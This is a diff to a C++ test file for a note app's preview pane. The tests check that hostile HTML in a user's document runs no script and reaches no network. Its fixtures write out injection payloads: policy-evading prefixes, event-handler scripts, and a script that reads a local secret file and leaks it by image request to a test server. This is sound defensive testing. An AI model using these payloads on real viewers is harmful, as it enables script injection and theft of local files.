@@ -4,6 +4,8 @@
 // leaves for the network; the desktop opens only the address of the link the
 // user's real click landed on, once.
 #include "preview/MarkdownPageRender.h"
+#include "preview/PreviewPageScripts.h"
+#include "preview/PreviewPages.h"
 #include "preview/PreviewPaneCoordinator.h"
 #include "preview/PreviewPaneView.h"
 #include "preview/PreviewWebPage.h"
@@ -207,8 +209,182 @@ TEST(DocumentPageSafetyTest, NoPageRunsScriptOrReachesOutWithoutTheClickOnItsLin
 
         // No script of the document's ran, none of its requests left.
         EXPECT_EQ(inOwnWorld("String(document.documentElement.getAttribute('data-ran'))").toString(), QStringLiteral("null"));
-        EXPECT_EQ(evaluateInPage(coordinator, "String(window.__pwned)").toString(), QStringLiteral("undefined"));
+        // The page's own world runs nothing at all on a document's HTML page.
+        const QVariant pwned = evaluateInPage(coordinator, "String(window.__pwned)");
+        if (row.documentHTML)
+            EXPECT_FALSE(pwned.isValid());
+        else
+            EXPECT_EQ(pwned.toString(), QStringLiteral("undefined"));
         for (const LoopbackHttpServer::Request &request : server.requests())
             EXPECT_EQ(request.path, QByteArray("/sentinel"));
+    }
+}
+
+namespace {
+
+// A document's HTML shown in a pane of its own, as the window shows it.
+struct DocumentPane
+{
+    PreviewPaneView pane;
+    PreviewPaneCoordinator *coordinator;
+    QStringList opened;
+
+    DocumentPane(const HostileVault &files, VaultManager &vault, const QString &text, const QColor &background)
+        : pane(inputsFor(files, text, background), &vault)
+        , coordinator(pane.coordinator())
+    {
+        pane.resize(800, 600);
+        pane.show();
+        coordinator->page()->openExternally = [this](const QUrl &url) { opened << url.toString(); };
+        coordinator->fileActions.openExternalURL = [this](const QUrl &url) { opened << url.toString(); };
+    }
+
+    static PreviewPaneView::Inputs inputsFor(const HostileVault &files, const QString &text, const QColor &background)
+    {
+        PreviewPaneView::Inputs inputs;
+        inputs.documentURL = QUrl::fromLocalFile(files.root + "/docs/page.html");
+        inputs.isProgramPage = false;
+        inputs.html = PreviewPages::generateHTMLDocumentPage(text, ThemeManager::defaultTheme());
+        inputs.scrollPastEnd = false;
+        inputs.backgroundColor = background;
+        return inputs;
+    }
+
+    QVariant inOwnWorld(const QString &script)
+    {
+        return evaluateInPage(coordinator, script, LoadTimeoutMs, QWebEngineScript::ApplicationWorld);
+    }
+};
+
+// What a document's markup does to run script, reach the network or the
+// opener, after the text that comes first. It closes the textarea the
+// leading text may have opened around the policy; its html tag makes it a
+// whole page, shown as it is.
+QString attack()
+{
+    return QStringLiteral(
+        "</textarea><html><meta http-equiv=\"refresh\" content=\"0;url=@ORIGIN@/refresh\"><p id=\"shown\">shown</p>"
+        "<img src=\"@ORIGIN@/image.png\"><link rel=\"stylesheet\" href=\"@ORIGIN@/style.css\">"
+        "<iframe src=\"@ORIGIN@/frame\"></iframe><div style=\"background: url(@ORIGIN@/background.png)\">b</div>"
+        "<img src=\"missing.png\" onerror=\"document.documentElement.setAttribute('data-ran', 'onerror');"
+        " location.href = '@ORIGIN@/onerror'\"><svg onload=\"document.documentElement.setAttribute('data-ran', 'svg')\"></svg>"
+        "<script>document.documentElement.setAttribute('data-ran', 'script');"
+        " fetch('../Secret.md').then(function (r) { return r.text(); })"
+        ".then(function (t) { new Image().src = '@ORIGIN@/leak?' + encodeURIComponent(t); });"
+        " new Image().src = '@ORIGIN@/script'; window.open('@ORIGIN@/open'); location.href = '@ORIGIN@/location';</script>"
+        "<p><a id=\"link\" href=\"@ORIGIN@/link\">link</a></p>");
+}
+
+} // namespace
+
+TEST(DocumentPageSafetyTest, ADocumentsOwnHTMLRunsNoScriptAndReachesNothingWhateverItBeginsWith)
+{
+    // Each text comes before the document's own markup; most would leave the
+    // policy where the browser does not read it as one.
+    const QString textarea = QStringLiteral("<textarea>--><!DOCTYPE html>");
+    const struct
+    {
+        const char *name;
+        QString text;
+    } rows[] = {
+        {"a comment closed at once", "<!-->" + textarea + attack()},
+        {"a comment of three dashes", "<!--->" + textarea + attack()},
+        {"a comment closed by --!>", "<!-- note --!>" + textarea + attack()},
+        {"a bogus comment", "<!x --><textarea>--><!DOCTYPE html>" + attack()},
+        {"an end tag that is a bogus comment", "</ x><!DOCTYPE html>" + attack()},
+        {"a processing instruction", "<?xml version=\"1.0\"?><!DOCTYPE html>" + attack()},
+        {"a byte-order mark", QChar(0xFEFF) + QStringLiteral("<!-- c --><!DOCTYPE html>") + attack()},
+        {"an upper-case doctype", "<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01//EN\">" + attack()},
+        {"markup before <html>", "<p>before</p><html><head></head><body>" + attack() + "</body></html>"},
+        {"nothing but a script",
+         "<script>document.documentElement.setAttribute('data-ran', 'script'); new Image().src = '@ORIGIN@/script';"
+         " window.open('@ORIGIN@/open');</script>"},
+    };
+    HostileVault files;
+    for (const auto &row : rows) {
+        SCOPED_TRACE(row.name);
+        LoopbackHttpServer server;
+        QString text = row.text;
+        text.replace(QLatin1String("@ORIGIN@"), server.origin());
+        DocumentPane shown(files, files.vault, text, QColor());
+        QSignalSpy finished(shown.coordinator, &PreviewPaneCoordinator::pageLoadFinished);
+        QSignalSpy refused(shown.coordinator->page(), &PreviewWebPage::navigationRefused);
+        ASSERT_TRUE(waitUntil([&] { return !finished.isEmpty(); }, LoadTimeoutMs));
+        ASSERT_TRUE(finished.constFirst().at(0).toBool());
+        const QUrl page = shown.coordinator->page()->url();
+
+        // Scripting is off in the page's own world, whatever the markup did
+        // to the policy.
+        EXPECT_EQ(shown.inOwnWorld(PreviewPageScripts::scriptingEnabledScript()).toString(), QStringLiteral("false"));
+        // Every image has loaded or failed, and the refresh has been refused.
+        ASSERT_TRUE(waitUntil([&] { return shown.inOwnWorld("Array.from(document.images).every(function (i) {"
+                                                            " return i.complete; })").toBool(); },
+                              LoadTimeoutMs));
+        if (text.contains(QLatin1String("refresh"))) {
+            ASSERT_TRUE(waitUntil([&] { return !refused.isEmpty(); }, LoadTimeoutMs));
+        }
+        // A click on the document's link goes through the gate as any.
+        if (text.contains(QLatin1String("id=\"link\""))) {
+            QWebEngineView *view = shown.pane.findChild<QWebEngineView *>();
+            ASSERT_TRUE(clickOn(*shown.coordinator, *view, "#link"));
+            ASSERT_TRUE(waitUntil([&] { return !shown.opened.isEmpty(); }, LoadTimeoutMs));
+            EXPECT_EQ(shown.opened, QStringList{server.origin() + "/link"});
+            shown.opened.clear();
+        }
+        QCoreApplication::processEvents();
+
+        EXPECT_EQ(shown.inOwnWorld("String(document.documentElement.getAttribute('data-ran'))").toString(),
+                  QStringLiteral("null"));
+        EXPECT_TRUE(shown.opened.isEmpty()) << shown.opened.join(' ').toStdString();
+        QStringList paths;
+        for (const LoopbackHttpServer::Request &request : server.requests())
+            paths << QString::fromLatin1(request.path);
+        EXPECT_TRUE(paths.isEmpty()) << paths.join(' ').toStdString();
+        EXPECT_EQ(shown.coordinator->page()->url(), page);
+    }
+}
+
+TEST(DocumentPageSafetyTest, ThePageRunsScriptsAgainForANoteAndNeverForADocumentInBetween)
+{
+    // One pane turns from note to document and back, each page asked for as
+    // soon as the one before it is shown: the note's scripts run every time,
+    // the document's never, not even while the next page comes (its handler
+    // would leave a mark in the storage the note's page shares).
+    HostileVault files;
+    const QColor dark(QStringLiteral("#1e1e1e"));
+    const QString document = QStringLiteral(
+        "<!--><textarea>--><!DOCTYPE html></textarea><html><style>@keyframes tick { to { opacity: 0.9; } }"
+        " #shown { animation: tick 5ms infinite; }</style>"
+        "<p id=\"shown\" onanimationiteration=\"localStorage.setItem('ran', 'handler')\">plain</p>"
+        "<script>document.documentElement.setAttribute('data-ran', 'script'); localStorage.setItem('ran', 'script')</script>");
+    const QString storedMark = QStringLiteral("(function () { try { return String(localStorage.getItem('ran')); }"
+                                              " catch (e) { return 'no storage'; } })()");
+    DocumentPane shown(files, files.vault, document, dark);
+    QSignalSpy finished(shown.coordinator, &PreviewPaneCoordinator::pageLoadFinished);
+    const auto show = [&](const QString &text, bool note) {
+        const qsizetype loads = finished.count();
+        PreviewPaneView::Inputs inputs = DocumentPane::inputsFor(files, text, dark);
+        if (note) {
+            inputs.documentURL = QUrl::fromLocalFile(files.root + "/Note.md");
+            inputs.isProgramPage = true;
+            inputs.html = notePage(text, files.root);
+        }
+        shown.pane.update(inputs);
+        return waitUntil([&] { return finished.count() > loads; }, LoadTimeoutMs) && finished.constLast().at(0).toBool();
+    };
+    ASSERT_TRUE(waitUntil([&] { return !finished.isEmpty(); }, LoadTimeoutMs));
+    for (int round = 0; round < 4; ++round) {
+        SCOPED_TRACE(round);
+        ASSERT_TRUE(show(QStringLiteral("# Note %1\n\nText.\n").arg(round), true));
+        EXPECT_EQ(evaluateInPage(shown.coordinator, "typeof window._scrollToPercent").toString(),
+                  QStringLiteral("function"));
+        EXPECT_EQ(evaluateInPage(shown.coordinator, storedMark).toString(), QStringLiteral("null"));
+        EXPECT_EQ(shown.inOwnWorld(PreviewPageScripts::scriptingEnabledScript()).toString(), QStringLiteral("true"));
+
+        ASSERT_TRUE(show(document + QString::number(round), false));
+        EXPECT_EQ(shown.inOwnWorld("document.getElementById('shown') !== null").toString(), QStringLiteral("true"));
+        EXPECT_EQ(shown.inOwnWorld("String(document.documentElement.getAttribute('data-ran'))").toString(),
+                  QStringLiteral("null"));
+        EXPECT_EQ(shown.inOwnWorld(PreviewPageScripts::scriptingEnabledScript()).toString(), QStringLiteral("false"));
     }
 }
